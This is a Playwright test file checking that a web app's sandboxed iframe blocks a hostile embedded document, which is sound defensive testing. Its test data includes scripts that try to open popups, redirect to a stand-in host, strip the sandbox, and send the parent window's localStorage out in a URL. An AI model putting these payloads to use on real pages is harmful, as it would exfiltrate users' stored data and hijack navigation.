// Hostile custom documents: a document of the app's assets, as served, carries a script that
// acts on a timer or at a tap. Nothing leaves the app without the user's tap, the app's window
// keeps the app's address, and the app still holds.
import { ROUTES } from '../../src/config/project.ts';
import { expect, test, type Page } from './fixtures.ts';
import { CUSTOM_DOCUMENT, expectAppHolds, frame, prepare, topFrame } from './faults-harness.ts';
import { watchLaunches } from './launches.ts';

const webDocument = (page: Page) => frame(page, ROUTES.benefit).locator('iframe').contentFrame();
const developerLog = (page: Page) =>
  page.evaluate(() => ((window as unknown as { __developerLog?: { message: string }[] }).__developerLog ?? []).map((e) => e.message));

const DONE = 'hostile document: done';

/**
 * Serves the page's document with `markup` at the end of its body. The markup runs once per tab,
 * so a document that reloads itself does not do it again.
 */
async function hostileDocument(page: Page, markup: string): Promise<void> {
  await page.route(CUSTOM_DOCUMENT, async (route) => {
    const response = await route.fetch();
    if (route.request().method() === 'HEAD') return route.fulfill({ response });
    const once = `<script>if (sessionStorage.getItem('hostile') === null) { sessionStorage.setItem('hostile', '1'); document.write(${JSON.stringify(markup).replaceAll('</', '<\\/')}); }</script>`;
    return route.fulfill({ response, body: (await response.text()).replace('</body>', `${once}</body>`) });
  });
}

/** A script that acts once the document has loaded, with no input ever given to the page. */
const onTimer = (action: string) => `<script>setTimeout(() => { ${action}; console.log(${JSON.stringify(DONE)}); }, 200)</script>`;

/**
 * Opens the page by its address: no tap, no script of the test before the document has acted
 * (a test's script counts as a user action for a few seconds, in every same-origin frame).
 */
async function openUntouched(page: Page): Promise<void> {
  const done = page.waitForEvent('console', { predicate: (message) => message.text() === DONE, timeout: 15_000 });
  await page.goto(`./#${ROUTES.benefit}`);
  await done;
}

interface Row {
  readonly name: string;
  readonly markup: string;
  /** The developer log's line about what was refused. */
  readonly logged: string | RegExp;
}

const rows: Row[] = [
  {
    name: 'a timer opening a window',
    markup: onTimer(`window.open('https://wendmark.example/popup')`),
    logged: 'A window without a user action was not opened: https://wendmark.example/popup',
  },
  {
    name: 'a timer moving the document to another host',
    markup: onTimer(`location.href = 'https://wendmark.example/away'`),
    logged: 'A link to another app without a user action was not followed: https://wendmark.example/away',
  },
  {
    name: 'a timer handing an e-mail address to another app',
    markup: onTimer(`location.href = 'mailto:contact@wendmark.example'`),
    logged: 'A link to another app without a user action was not followed: mailto:contact@wendmark.example',
  },
  {
    name: 'a refresh to another host',
    markup:
      `<script>navigation.addEventListener('navigate', () => setTimeout(() => console.log(${JSON.stringify(DONE)})))</script>` +
      '<meta http-equiv="refresh" content="0; url=https://wendmark.example/refresh">',
    logged: 'A link to another app without a user action was not followed: https://wendmark.example/refresh',
  },
  {
    name: "a timer opening a window from the app's window",
    markup: onTimer(`parent.open('https://wendmark.example/top')`),
    logged: 'A window without a user action was not opened: https://wendmark.example/top',
  },
  {
    name: "a timer moving the app's window to another host with the stored values",
    markup: onTimer(
      `const link = parent.document.createElement('a'); link.href = 'https://wendmark.example/away?' + encodeURIComponent(JSON.stringify(parent.localStorage)); parent.document.body.append(link); link.click()`,
    ),
    logged: /^The app's window was kept from moving to https:\/\/wendmark\.example\/away\?/,
  },
  {
    name: "a push of another address onto the app's history",
    markup: onTimer(`parent.history.pushState(null, '', '/elsewhere')`),
    logged: /^The app's window was kept from moving to http:\/\/127\.0\.0\.1:\d+\/elsewhere$/,
  },
];

test.describe('a hostile custom document', () => {
  for (const row of rows) {
    test(`${row.name}: nothing leaves the app, the line is in the developer log, and the app holds`, async ({ page }) => {
      const before = await prepare(page);
      const launches = await watchLaunches(page);
      await hostileDocument(page, row.markup);
      await openUntouched(page);
      const address = page.url();
      const length = await page.evaluate(() => history.length);
      await expect.poll(() => developerLog(page)).toContainEqual(typeof row.logged === 'string' ? row.logged : expect.stringMatching(row.logged));
      expect(launches).toEqual({ windows: [], handed: [] });
      expect([page.url(), await page.evaluate(() => history.length)]).toEqual([address, length]);
      await expect(topFrame(page)).toHaveAttribute('data-page', ROUTES.benefit);
      await expectAppHolds(page, before);
    });
  }

  test('a tap on a button whose handler sets the address still reaches the other app', async ({ page }) => {
    const before = await prepare(page);
    const launches = await watchLaunches(page);
    await hostileDocument(page, `<button id="tap" onclick="location.href = 'https://wendmark.example/tap'">Tap</button>`);
    await page.goto(`./#${ROUTES.benefit}`);
    await webDocument(page).locator('#tap').click();
    await expect.poll(() => ({ ...launches })).toEqual({ windows: ['https://wendmark.example/tap'], handed: [] });
    await expectAppHolds(page, before);
  });

  test('a document that lifts its sandbox and reloads is reloaded under the sandbox', async ({ page }) => {
    const before = await prepare(page);
    await hostileDocument(page, onTimer(`frameElement.removeAttribute('sandbox'); location.reload()`));
    await openUntouched(page);
    const frameElement = frame(page, ROUTES.benefit).locator('iframe');
    await expect.poll(() => developerLog(page)).toContain("A document's change to the sandbox of its frame was undone");
    await expect(frameElement).toHaveAttribute('sandbox', /allow-scripts/);
    await expect(webDocument(page).locator('h1')).toHaveText('Benefit of Halvane');
    // Under the sandbox the document cannot move the app's window: the browser refuses at once,
    // before the app is asked (its guard would have been called within the assignment).
    const refused = await webDocument(page)
      .locator('body')
      .evaluate(() => {
        try {
          window.top!.location.href = 'https://wendmark.example/away';
          return false;
        } catch {
          return true;
        }
      });
    expect(refused).toBe(true);
    expect(await developerLog(page)).not.toContainEqual(expect.stringMatching(/^The app's window was kept from moving/));
    await expectAppHolds(page, before);
  });
});
